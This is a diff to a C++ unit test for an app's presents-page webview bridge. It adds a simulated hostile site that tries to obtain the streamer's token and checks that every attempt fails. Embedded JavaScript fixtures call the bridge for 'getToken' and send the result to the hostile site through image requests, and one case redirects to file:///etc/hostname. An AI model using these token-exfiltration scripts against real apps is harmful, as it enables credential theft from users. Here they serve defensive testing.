@@ -1,9 +1,13 @@
 // The presents page against the simulator: the POST of each page (method, type, raw body with
 // the token), the page drawn with the room id its script asked the bridge for, its range form
 // posted again from the page, click records, the shared cache emptied before every load and on
-// leaving, the bridge's answers on the platform's page and on a foreign one, and the segment on
-// the bar only while the page is on top.
+// leaving, the bridge's answers on the platform's page and on a foreign one, the segment on
+// the bar only while the page is on top, and a hostile other site that never gets the token.
 #include <gtest/gtest.h>
+#include <httplib.h>
+
+#include <mutex>
+#include <thread>
 
 #include "foundation/app/zv_preference_keys.h"
 #include "foundation/app/zv_preferences.h"
@@ -119,13 +123,12 @@ TEST_F(MyPresentTest, BridgeAnswersTheTokenOnlyToThePlatformsPages) {
   page("getSomethingElse");
   EXPECT_EQ(got, (std::vector<std::string>{"getToken=" + token, "getRoomID=520"}));
 
-  // Led to a foreign page, the page gets no token (the room id stays public).
+  // A load asked for elsewhere and never committed leaves the platform's page where it was.
   got.clear();
   vc->webView()->loadRequest("http://127.0.0.2:" + std::to_string(sim_->port()) + "/elsewhere");
   vc->webView()->stopLoading();
   page("getToken");
-  page("getRoomID");
-  EXPECT_EQ(got, std::vector<std::string>{"getRoomID=520"});
+  EXPECT_EQ(got, std::vector<std::string>{"getToken=" + token});
   // Page events still reach the screen through the bridge.
   EXPECT_EQ(vc->webView()->delegate(), vc->bridge());
 }
@@ -201,6 +204,171 @@ TEST_F(MyPresentTest, CannedSuccessAnswersCarryTheirData) {
   });
   ASSERT_TRUE(waitFor([&] { return data.has_value(); }));
   EXPECT_EQ(sim_->requestsFor("my_room").back().answer, (platform::Json{{"error", 0}, {"data", {{"room_id", "9"}}}}));
+}
+
+// A loopback site: its pages, and every request it was sent (method, path, query, body).
+struct Site {
+  httplib::Server server;
+  std::thread thread;
+  int port = 0;
+  mutable std::mutex mutex;
+  std::vector<std::string> log;
+  void start() {
+    server.set_logger([this](const httplib::Request& req, const httplib::Response&) {
+      std::string query;
+      for (const auto& [k, v] : req.params) query += (query.empty() ? "?" : "&") + k + "=" + v;
+      std::lock_guard lock(mutex);
+      log.push_back(req.method + " " + req.path + query + " " + req.body);
+    });
+    server.new_task_queue = [] { return new httplib::ThreadPool(16); };
+    port = server.bind_to_any_port("127.0.0.1");
+    thread = std::thread([this] { server.listen_after_bind(); });
+    while (!server.is_running()) std::this_thread::sleep_for(std::chrono::milliseconds(5));
+  }
+  ~Site() {
+    server.stop();
+    if (thread.joinable()) thread.join();
+  }
+  std::string url(const std::string& path) const { return "http://127.0.0.1:" + std::to_string(port) + path; }
+  bool heard(const std::string& text) const {
+    std::lock_guard lock(mutex);
+    for (const auto& l : log)
+      if (l.find(text) != std::string::npos) return true;
+    return false;
+  }
+  std::string all() const {
+    std::lock_guard lock(mutex);
+    std::string out;
+    for (const auto& l : log) out += "[" + l + "] ";
+    return out;
+  }
+};
+
+// The presents screen with the platform played by site A and another site B that wants the
+// streamer's token: every way B tried gets nothing.
+class PresentTrustTest : public MyPresentTest {
+ protected:
+  void SetUp() override {
+    MyPresentTest::SetUp();
+    a.server.Post("/api/applivecompanion/getDetailView",
+                  [this](const httplib::Request& req, httplib::Response& res) { answer(req, res); });
+    a.server.Get("/page", [](const httplib::Request&, httplib::Response& res) {
+      res.set_content("<html><body><p>platform page</p></body></html>", "text/html");
+    });
+    a.server.Get("/download", [](const httplib::Request&, httplib::Response& res) {
+      res.set_header("Content-Disposition", "attachment; filename=\"list.bin\"");
+      res.set_content(std::string(100, 'x'), "application/octet-stream");
+    });
+    b.server.Get("/frame", [](const httplib::Request&, httplib::Response& res) {
+      // Inside the platform's page: post to the bridge's handler straight, or through the top page.
+      res.set_content(R"(<html><body><script>
+var sent = 'unreachable';
+try { window.webkit.messageHandlers.zvbridge.postMessage(JSON.stringify({id: 1, data: 'getRoomID'})); sent = 'posted'; } catch (e) {}
+try { top.zvBridge.send('getToken', function (t) { new Image().src = '/log?token=' + t; }); } catch (e) {}
+new Image().src = '/log?frame=' + sent;
+</script></body></html>)", "text/html");
+    });
+    b.server.Get("/framer", [this](const httplib::Request&, httplib::Response& res) {
+      res.set_content("<html><body><iframe src='" + a.url("/page") +
+                          "' onload=\"new Image().src = '/log?framed=1'\"></iframe></body></html>",
+                      "text/html");
+    });
+    b.server.Get("/landing", [](const httplib::Request&, httplib::Response& res) {
+      res.set_content("<html><body><p>other site</p></body></html>", "text/html");
+    });
+    b.server.Get("/log", [](const httplib::Request&, httplib::Response& res) { res.set_content("", "image/gif"); });
+    b.server.Post("/landing", [](const httplib::Request&, httplib::Response& res) {
+      res.set_content("<html><body><p>other site got a post</p></body></html>", "text/html");
+    });
+    a.start();
+    b.start();
+    platform::Settings::patchForTests(platform::Json{{"api", {{"base_url", a.url("/")}}}});
+  }
+  // The top page asks the bridge for the token and hands it to B; the answer, if any, has
+  // reached the page once a script has been there and back after it.
+  void topPageAsksForTheToken(platform::ui::WebView& web) {
+    testsupport::scriptValue(web, "zvBridge.send('getToken', function (t) { new Image().src = '" + b.url("/log") +
+                                      "?token=' + encodeURIComponent(t); }); 1");
+    testsupport::scriptValue(web, "1");
+    testsupport::scriptValue(web, "1");
+  }
+  std::function<void(const httplib::Request&, httplib::Response&)> answer;
+  Site a, b;
+};
+
+TEST_F(PresentTrustTest, NoPageOfAnotherSiteGetsTheToken) {
+  const std::string detail = "/api/applivecompanion/getDetailView";
+  const std::string platformPage = R"(<html><body><p>流水记录</p><iframe src="FRAME"></iframe></body></html>)";
+  auto redirect = [](int status, std::string to) {
+    return [status, to](const httplib::Request&, httplib::Response& res) {
+      res.status = status;
+      res.set_header("Location", to);
+    };
+  };
+  using Web = platform::ui::WebView;
+  struct Case {
+    const char* name;
+    std::function<void(const httplib::Request&, httplib::Response&)> platformAnswers;
+    std::function<bool(Web&)> then;  // what the other site does next; false: it could not
+    std::string committed;           // the view's address at the end ("" none)
+  };
+  const Case cases[] = {
+      {"a frame of another site inside the platform's page",
+       [&](const httplib::Request&, httplib::Response& res) {
+         std::string page = platformPage;
+         page.replace(page.find("FRAME"), 5, b.url("/frame"));
+         res.set_content(page, "text/html");
+       },
+       [&](Web&) { return waitFor([&] { return b.heard("frame="); }); }, a.url(detail)},
+      {"another site framing a platform page", nullptr,
+       [&](Web& web) {
+         testsupport::scriptValue(web, "location.href = '" + b.url("/framer") + "'; 1");
+         return waitFor([&] { return b.heard("framed=1"); });
+       },
+       b.url("/framer")},
+      {"a navigation that never commits", nullptr,
+       [&](Web& web) {
+         testsupport::scriptValue(web, "location.href = '" + b.url("/landing") + "'; 1");
+         if (!waitFor([&] { return web.currentURL() == b.url("/landing") && !web.isLoading(); })) return false;
+         testsupport::scriptValue(web, "location.href = '" + a.url("/download") + "'; 1");
+         return waitFor([&] { return a.heard("GET /download"); }) && waitFor([&] { return !web.isLoading(); });
+       },
+       b.url("/landing")},
+      {"the post answered 302 to another site", redirect(302, b.url("/landing")), nullptr, b.url("/landing")},
+      {"the post answered 307 to another site", redirect(307, b.url("/landing")), nullptr, ""},
+      {"the post answered 308 to another site", redirect(308, b.url("/landing")), nullptr, ""},
+      {"an answer in JSON holding markup",
+       [&](const httplib::Request&, httplib::Response& res) {
+         res.set_content("{\"html\": \"<script>window.ran = 1; zvBridge.send('getToken', function (t) { new Image().src = '" +
+                             b.url("/log") + "?token=' + t; });</script>\"}",
+                         "application/json");
+       },
+       [&](Web& web) { return testsupport::scriptValue(web, "String(window.ran)") == "undefined"; }, a.url(detail)},
+      {"a redirect to a file", redirect(302, "file:///etc/hostname"), nullptr, ""},
+  };
+  for (const auto& c : cases) {
+    SCOPED_TRACE(c.name);
+    answer = c.platformAnswers ? c.platformAnswers : [](const httplib::Request&, httplib::Response& res) {
+      res.set_content("<html><body><p>流水记录</p></body></html>", "text/html");
+    };
+    auto vc = push<zvMyPresentViewController>("zvMyPresentViewController");
+    auto& web = *vc->webView();
+    // Ended by itself: a refused load does not wait for the load's bound.
+    ASSERT_TRUE(waitLoaded(*vc));
+    if (c.then) {
+      EXPECT_TRUE(c.then(web)) << "A: " << a.all() << "B: " << b.all();
+    }
+    // The platform's own page may have the token; any other asks for it.
+    if (c.committed.rfind(a.url("/"), 0) != 0) topPageAsksForTheToken(web);
+    else testsupport::scriptValue(web, "1");
+    EXPECT_EQ(web.currentURL(), c.committed);
+    EXPECT_EQ(vc->bridge()->answersSent(), std::vector<std::string>{}) << "B: " << b.all();
+    nav_->popToRootViewController(false);
+    h.settle();
+  }
+  EXPECT_FALSE(b.heard("token=")) << b.all();
+  EXPECT_FALSE(b.heard("password=")) << b.all();
+  EXPECT_FALSE(b.heard("POST")) << b.all();
 }
 
 }  // namespace
